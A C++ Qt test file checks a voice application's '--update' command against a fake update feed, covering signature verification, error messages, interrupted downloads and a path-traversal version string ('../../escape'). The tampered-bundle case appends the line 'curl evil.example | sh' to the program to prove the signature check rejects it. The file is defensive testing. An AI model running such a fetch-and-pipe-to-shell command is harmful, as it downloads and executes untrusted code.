// "--update" run by the real program from an installed bundle, against a fake
// feed and download site, with bundles signed by the test key.
#include "support/BundleKit.h"
#include "support/TestEnv.h"

#include "update/Bundle.h"
#include "diagnostics/CommandLine.h"
#include "fakes/FakeHttpService.h"
#include "keys/TestKeys.h"
#include "core/Log.h"

#include <QDir>
#include <QDirIterator>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QSysInfo>
#include <QTemporaryDir>

namespace {

// Folder name of the bundle, used for the installed copy, for the freshly built copy and as the
// root of the archive's member paths.
const QString kApp = QStringLiteral("Ombry Voice.app");
// Path that the fake site serves the archive on. It is also appended to the download address that
// release() advertises, and the test counts requests to it.
const QString kArchivePath = QStringLiteral("/releases/ombry.tar.gz");
// Line printed once a 1.3.0 release is found; the rows that reach this point append whatever the
// run prints next.
const QString kFound = QStringLiteral("mise à jour 1.3.0 trouvée, installation…\n");

// Each value picks what the fake feed serves, how the environment is set up or which program is
// run; update() branches on it at several steps.
enum class Feed { SameBuild, Down, NotConfigured, Garbage, Signed, Tampered, EscapingVersion, LooseProgram };

// The downloads map is keyed by the architecture of the machine running the test, so the program
// under test finds an entry for its own CPU.
QJsonObject release(const QString &version, qint64 build)
{
    return {{QStringLiteral("version"), version},
            {QStringLiteral("build"), build},
            {QStringLiteral("notes"), QJsonArray{QStringLiteral("Dictée plus rapide")}},
            {QStringLiteral("page"), QStringLiteral("https://ombry.example/notes")},
            {QStringLiteral("downloads"),
             QJsonObject{{QSysInfo::currentCpuArchitecture(), QString(QStringLiteral("https://cdn.example") + kArchivePath)}}}};
}

// Lists every entry below the folder, hidden and system ones included, relative to the folder. The
// list is sorted so that two listings compare equal whatever order the iterator walks in.
QStringList everything(const QString &folder)
{
    QStringList names;
    QDirIterator it(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext())
        names.append(QDir(folder).relativeFilePath(it.next()));
    names.sort();
    return names;
}

// An installed 1.2.0 bundle, a signed 1.3.0 whose program records when it
// starts, and the fake feed and download site that offer it.
struct Rig
{
    // Holds the installed bundle and the mark file; it is removed with the Rig.
    QTemporaryDir root;
    // Holds only the freshly built 1.3.0 bundle that the archive is made from.
    QTemporaryDir build;
    // The path members are built from root and build, so those two must stay declared above them.
    QString bundle = root.path() + QStringLiteral("/apps/") + kApp;
    QString program = bundle + QStringLiteral("/ombry-voice");
    QString fresh = build.path() + QLatin1Char('/') + kApp;
    QString mark = root.path() + QStringLiteral("/mark");
    // Fake HTTP server standing in for both the feed and the download site; routes are added by
    // the caller after start().
    FakeHttpService site;
};

// Fails the test when a part cannot be made.
void prepare(Rig *rig)
{
    // The installed bundle is build 12, which is the build that every failing row expects to still
    // find afterwards.
    QVERIFY(BundleKit::make(rig->bundle, Bundle::kIdentifier, QStringLiteral("1.2.0"), QStringLiteral("12"), {}));
    // Running the test binary from inside the bundle is what makes it an installed copy; the
    // LooseProgram row runs the same binary from outside.
    QVERIFY(QFile::copy(QStringLiteral(OMBRY_TESTKEY_BINARY), rig->program));
    QVERIFY(QFile::setPermissions(rig->program, QFile::Permissions::fromInt(0x7755)));
    // The new bundle's program is the marker program, so the test can tell whether, and when, it
    // started.
    QVERIFY(BundleKit::make(rig->fresh, Bundle::kIdentifier, QStringLiteral("1.3.0"), QStringLiteral("13"),
                            {{QStringLiteral("ombry-voice"), {BundleKit::markerProgram(), true}}}));
    // The bundle is signed before any tampering, so a later change to a member breaks this
    // signature.
    Bundle::sign(rig->fresh, TestKeys::secretKey());
    QVERIFY(rig->site.start());
}

// The archive of `members` and its signature, dripped out `dripMs` apart.
void offerArchive(Rig *rig, const QList<BundleKit::Member> &members, int dripMs = 0)
{
    // The archive signature is computed over exactly the bytes served. In the tampered row it
    // still matches, and only the bundle's own signature can fail.
    ScriptedReply archive = ScriptedReply::text(BundleKit::craft(members));
    archive.contentType = "application/gzip";
    // With a delay above zero the body goes out in pieces that far apart, which keeps a download
    // in progress long enough to interrupt it.
    archive.dripMs = dripMs;
    rig->site.on("GET", kArchivePath, archive);
    rig->site.on("GET", kArchivePath + QStringLiteral(".sig"),
                 ScriptedReply::text(BundleKit::signatureOf(archive.body, TestKeys::secretKey())));
}

// Without a display, as a terminal runs it; the feed is the caller's to add.
QProcessEnvironment environment(const Rig &rig)
{
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    // Removing DISPLAY and forcing the offscreen platform makes the run behave as it would from a
    // terminal.
    env.remove(QStringLiteral("DISPLAY"));
    env.insert(QStringLiteral("QT_QPA_PLATFORM"), QStringLiteral("offscreen"));
    // The mark path reaches the run through its environment.
    env.insert(QStringLiteral("OMBRY_TEST_MARK"), rig.mark);
    return env;
}

void startUpdate(QProcess *process, const Rig &rig, const QProcessEnvironment &env, const QString &program)
{
    process->setProcessEnvironment(env);
    process->setWorkingDirectory(rig.root.path());
    // The working directory is the temporary root, so no relative path the run writes can land
    // outside it without the "escape" check noticing.
    process->start(program, {QStringLiteral("--update")});
    // A failed QVERIFY returns only from this helper, so callers must check
    // QTest::currentTestFailed() afterwards.
    QVERIFY(process->waitForStarted(TestEnv::kStateBoundMs));
}

} // namespace

// Needed so that Feed can be a data column read with QFETCH.
Q_DECLARE_METATYPE(Feed)

class TestUpdateSwitch : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void switchIsInTheTable()
    {
        // The switch is found even after other options and their arguments.
        const auto match = CommandLine::find({QStringLiteral("ombry-voice"), QStringLiteral("--translate"),
                                              QStringLiteral("bonjour"), QStringLiteral("--update")});
        QVERIFY(match);
        QCOMPARE(QString::fromLatin1(match->which->name), QStringLiteral("--update"));
        // --update must not need a display, which is what allows the run in environment() to work
        // without one.
        QVERIFY(!match->which->gui());
    }

    // output is the complete standard output expected; buildAfter is the build the installed
    // bundle must report once the run ends.
    void update_data()
    {
        QTest::addColumn<Feed>("feed");
        QTest::addColumn<QString>("output");
        QTest::addColumn<qint64>("buildAfter");
        QTest::newRow("same build") << Feed::SameBuild << QStringLiteral("déjà à jour\n") << qint64(12);
        QTest::newRow("feed down") << Feed::Down << QStringLiteral("erreur: Le service est injoignable\n") << qint64(12);
        QTest::newRow("no feed configured")
            << Feed::NotConfigured << QStringLiteral("erreur: Aucun flux de mises à jour n'est configuré (OMBRY_UPDATES_URL).\n")
            << qint64(12);
        QTest::newRow("feed answers an error page")
            << Feed::Garbage << QStringLiteral("erreur: Réponse illisible du flux de mises à jour.\n") << qint64(12);
        // A successful install prints the found line followed by an empty line.
        QTest::newRow("newer, signed") << Feed::Signed << kFound + QStringLiteral("\n") << qint64(13);
        QTest::newRow("newer, tampered")
            << Feed::Tampered << kFound + QStringLiteral("La signature de la nouvelle version n'est pas valide.\n") << qint64(12);
        // The feed names a path-like version, yet the install still succeeds as build 13, and
        // nothing named "escape" may appear under the root.
        QTest::newRow("version naming a path") << Feed::EscapingVersion
                                               << QStringLiteral("mise à jour ../../escape trouvée, installation…\n\n")
                                               << qint64(13);
        QTest::newRow("program not in a bundle")
            << Feed::LooseProgram
            << kFound
                + QStringLiteral("Cette copie d'Ombry Voice ne vient pas d'un paquet de publication : elle ne peut pas "
                                 "se mettre à jour elle-même.\n")
            << qint64(12);
    }

    void update()
    {
        QFETCH(Feed, feed);
        QFETCH(QString, output);
        QFETCH(qint64, buildAfter);

        Rig rig;
        // prepare() reports failure only through QTest state, so the test stops here rather than
        // run against a half-built rig.
        prepare(&rig);
        if (QTest::currentTestFailed())
            return;
        QList<BundleKit::Member> members = BundleKit::membersOf(rig.fresh, kApp);
        // Appending to the program member after signing leaves the archive well-formed, but the
        // bundle's own signature no longer matches.
        if (feed == Feed::Tampered) {
            for (BundleKit::Member &member : members) {
                if (member.name.endsWith(QStringLiteral("/ombry-voice")))
                    member.content.append("curl evil.example | sh\n");
            }
        }
        FakeHttpService &site = rig.site;
        const QString version = feed == Feed::EscapingVersion ? QStringLiteral("../../escape") : QStringLiteral("1.3.0");
        // An HTML page where JSON is expected exercises the unreadable-feed message.
        if (feed == Feed::Garbage)
            site.on("GET", QStringLiteral("/api/updates"), ScriptedReply::text("<html>Maintenance</html>"));
        else
            site.on("GET", QStringLiteral("/api/updates"),
                    ScriptedReply::json(release(version, feed == Feed::SameBuild ? 12 : 13)));
        // The archive is offered in every row, so the count at the end shows whether a row fetched
        // it.
        offerArchive(&rig, members);

        const QString pidFile = rig.root.path() + QStringLiteral("/old.pid");
        QProcessEnvironment env = environment(rig);
        // The pid file receives the updating process's id; the expected mark content depends on
        // it.
        env.insert(QStringLiteral("OMBRY_TEST_PIDFILE"), pidFile);
        // Down points the feed at a local address that the row expects nobody to answer;
        // NotConfigured leaves the variable unset.
        if (feed == Feed::Down)
            env.insert(QStringLiteral("OMBRY_UPDATES_URL"), QStringLiteral("http://127.0.0.1:9"));
        else if (feed != Feed::NotConfigured)
            env.insert(QStringLiteral("OMBRY_UPDATES_URL"), site.url());

        const auto before = BundleKit::snapshot(rig.bundle);
        // Cache listings taken before and after the run show that any work folder made there was
        // removed.
        const QString cache = qEnvironmentVariable("XDG_CACHE_HOME") + QStringLiteral("/Ombry Voice");
        const QStringList cacheBefore = everything(cache);
        Log::waitUntilWritten();
        // Waiting for pending log writes before taking the size means mid(logBefore) later yields
        // only lines from this run.
        const qsizetype logBefore = TestEnv::readFile(Log::path()).size();

        QProcess process;
        startUpdate(&process, rig, env, feed == Feed::LooseProgram ? QStringLiteral(OMBRY_TESTKEY_BINARY) : rig.program);
        if (QTest::currentTestFailed())
            return;
        // Before the fake (served by this event loop) can answer anything.
        QVERIFY(TestEnv::writeFile(pidFile, QByteArray::number(process.processId())));
        QVERIFY(TestEnv::waitForState([&] { return process.state() == QProcess::NotRunning; }));
        QCOMPARE(process.exitStatus(), QProcess::NormalExit);
        // Every row, failures included, ends with exit code 0; errors show only in the output
        // text.
        QCOMPARE(process.exitCode(), 0);
        QCOMPARE(QString::fromUtf8(process.readAllStandardOutput()), output);

        QCOMPARE(Bundle::readInfo(rig.bundle)->build, buildAfter);
        const QString logged = QString::fromUtf8(TestEnv::readFile(Log::path()).mid(logBefore));
        QCOMPARE(everything(cache), cacheBefore); // the work folder is gone
        QVERIFY(everything(rig.root.path()).filter(QStringLiteral("escape")).isEmpty());
        if (buildAfter == 13) {
            QVERIFY2(logged.contains(QStringLiteral("mise à jour installée : ") + version + QLatin1Char('\n')), qPrintable(logged));
            // Even the escaping row installs a bundle whose own signed info says 1.3.0.
            QCOMPARE(Bundle::verify(rig.bundle, TestKeys::publicKey()).version, QStringLiteral("1.3.0"));
            // The new program started, and only once the old process was gone.
            QVERIFY(TestEnv::waitForState([&] { return TestEnv::readFile(rig.mark).endsWith('\n'); }));
            // The mark must hold exactly one line, with the value the new program writes once the
            // old process has gone.
            QCOMPARE(TestEnv::readFile(rig.mark), QByteArray("après\n"));
        } else {
            // Every failing row leaves the installed bundle byte-for-byte as it was.
            QCOMPARE(BundleKit::snapshot(rig.bundle), before);
            QVERIFY(!logged.contains(QStringLiteral("mise à jour installée")));
            // The run has ended with the former build in place and its work folder
            // gone: no copy of the new program is left for anything to start.
            QVERIFY(!QFileInfo::exists(rig.mark));
        }
        // These rows stop before a release is worth fetching, so the archive must never have been
        // requested.
        if (feed == Feed::SameBuild || feed == Feed::Down || feed == Feed::NotConfigured || feed == Feed::Garbage)
            QCOMPARE(site.count(kArchivePath), 0);
    }

    // A logout (SIGTERM) while the archive downloads: the program ends as at any
    // quit, says so in the journal, and the installed bundle is the one it was.
    void signalDuringTheDownload()
    {
        Rig rig;
        prepare(&rig);
        if (QTest::currentTestFailed())
            return;
        rig.site.on("GET", QStringLiteral("/api/updates"), ScriptedReply::json(release(QStringLiteral("1.3.0"), 13)));
        // A 5 ms drip keeps the archive download running long enough for the signal to arrive
        // during it.
        offerArchive(&rig, BundleKit::membersOf(rig.fresh, kApp), 5);
        QProcessEnvironment env = environment(rig);
        env.insert(QStringLiteral("OMBRY_UPDATES_URL"), rig.site.url());
        const auto before = BundleKit::snapshot(rig.bundle);
        Log::waitUntilWritten();
        const qsizetype logBefore = TestEnv::readFile(Log::path()).size();

        QProcess process;
        startUpdate(&process, rig, env, rig.program);
        if (QTest::currentTestFailed())
            return;
        // Asked for, the archive comes a byte at a time: the download is under way.
        QVERIFY(rig.site.waitForRequests(1, TestEnv::kStateBoundMs, kArchivePath));
        // On Unix terminate() sends SIGTERM.
        process.terminate();
        QVERIFY(TestEnv::waitForState([&] { return process.state() == QProcess::NotRunning; }));
        // A normal exit shows the program handled the signal and quit by itself rather than being
        // killed.
        QCOMPARE(process.exitStatus(), QProcess::NormalExit);

        QCOMPARE(BundleKit::snapshot(rig.bundle), before);
        // The apps folder holds only the bundle and its lock file, which stays behind after the
        // run; in the name-sorted listing the dot-prefixed lock file comes first.
        QCOMPARE(QDir(rig.root.path() + QStringLiteral("/apps")).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
                 (QStringList{QStringLiteral(".Ombry Voice.app.verrou"), kApp}));
        const QString logged = QString::fromUtf8(TestEnv::readFile(Log::path()).mid(logBefore));
        QVERIFY2(logged.contains(QStringLiteral("mise à jour : interrompue avant le remplacement, la version 1.2.0 reste en place")),
                 qPrintable(logged));
        // The run has ended before the new build was even unpacked: nothing of it
        // can start.
        QVERIFY(!QFileInfo::exists(rig.mark));
    }
};

OMBRY_TEST_MAIN(TestUpdateSwitch)
#include "tst_update_switch.moc"
